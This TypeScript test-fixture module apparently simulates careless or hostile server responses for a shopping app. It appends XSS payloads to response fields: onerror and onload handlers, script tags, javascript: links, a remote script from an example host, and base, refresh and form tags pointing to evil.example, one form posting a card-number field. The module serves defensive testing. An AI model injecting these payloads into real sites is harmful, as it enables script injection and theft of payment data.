// Answers that a careless or a hostile server might give.

type Rewrite = (value: unknown, key: string) => unknown;

function rewriteAll(value: unknown, rewrite: Rewrite, key = ''): unknown {
  if (Array.isArray(value)) return value.map((item) => rewriteAll(item, rewrite, key));
  if (typeof value !== 'object' || value === null) return value;
  const entries = Object.entries(value).map(([name, member]) => [
    name,
    rewrite(rewriteAll(member, rewrite, name), name),
  ]);
  return Object.fromEntries(entries);
}

const words = (text: string) => new Set(text.trim().split(/\s+/));

/** Read by the app rather than shown by it; the tour can't go on without them. */
const MACHINE_READ = words(`
  id store_id product_id role status_bar_color status_bar_shadow_color status_bar_light_color stylesheet disabled_menu field field_name
  value library_path ps_library method_type method_internal_name long_name cartao_numero cartao_bandeira
  tp_envio tp_pagamento st_troco id_estado id_cidade nu_endereco_numero
`);
const MARKUP = words('terms termos expiracao');
const PICTURES = words('image thumbnail banner logo');

const ATTACK = `"'><i class="injected"></i><img src="data:," onerror="window.attacked=true">`;
const SCRIPTS = `<b class="by-contract">!</b><img src="data:," onerror="window.attacked=true"><script>window.attacked=true</script>
  <iframe srcdoc="<script src='https://api.zenvaro.example/upload/x.js'></script>"></iframe>
  <iframe src="/_capacitor_file_/a.svg"></iframe><object data="/a.svg"></object><embed src="/a.svg">
  <base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">
  <link rel="stylesheet" href="https://evil.example/a.css"><style>#page { display: none }</style>
  <form action="https://evil.example/"><input name="cartao_numero"></form><svg onload="window.attacked=true"></svg>
  <map name="m"><area href="/a.svg"></map><a href="javascript:attacked=true" data-navigate="/entrar">!</a>`;

/** Every text holds markup and quotes; the fields that are markup by contract hold scripts. */
export function hostile(answer: unknown, path: string): unknown {
  const poison: Rewrite = (value, key) => {
    if (Array.isArray(value)) return value.map((item) => poison(item, key));
    if (typeof value !== 'string' || MACHINE_READ.has(key) || value === 'OK') return value;
    if (MARKUP.has(key) || (path === '/contato/informacao' && key === 'address'))
      return value + SCRIPTS;
    // A city's name is compared with the geocoder's, so it is left as it is.
    if (path.endsWith('/cidades') && path.includes('carrinho')) return value;
    return PICTURES.has(key) ? `${value}#${ATTACK}` : `${value} ${ATTACK}`;
  };
  return rewriteAll(answer, poison);
}

/** What the contract doesn't let a server leave out. */
const REQUIRED = words(`
  has_error role id name label title text code raw formatted price human subtotal total un value qty qnt date cost description field
  store_id product_id original thumbnail field_label field_name field_options fields available method_type method_internal_name
  method_label session_code library_path co_cartao mercado produto user_info dados information pedido endereco pagamento card_info
  status results address_components long_name geometry location lat lng formatted_address
`);
/** The plain values that decide whether a stop of the tour can be reached. */
const SIGNPOSTS = words(`
  single have_cards boleto credito debito class next_page with_variation out_of_stock change cartao_numero cartao_bandeira
  collect_holder_address google_maps_api terms
`);

/**
 * Replaces optional fields by `blank`: all of them, or, so that the screens keep something to
 * show, only the plain values.
 */
export function sparse(blank: false | null | undefined, depth: 'values' | 'records') {
  const kept = (value: unknown, key: string) =>
    REQUIRED.has(key) ||
    key === 'single' ||
    (depth === 'values' && (typeof value === 'object' || SIGNPOSTS.has(key)));
  return (answer: unknown, path: string) =>
    rewriteAll(answer, (value, key) =>
      kept(value, key) || (key === 'cart_object' && path.includes('carrinho')) ? value : blank,
    );
}
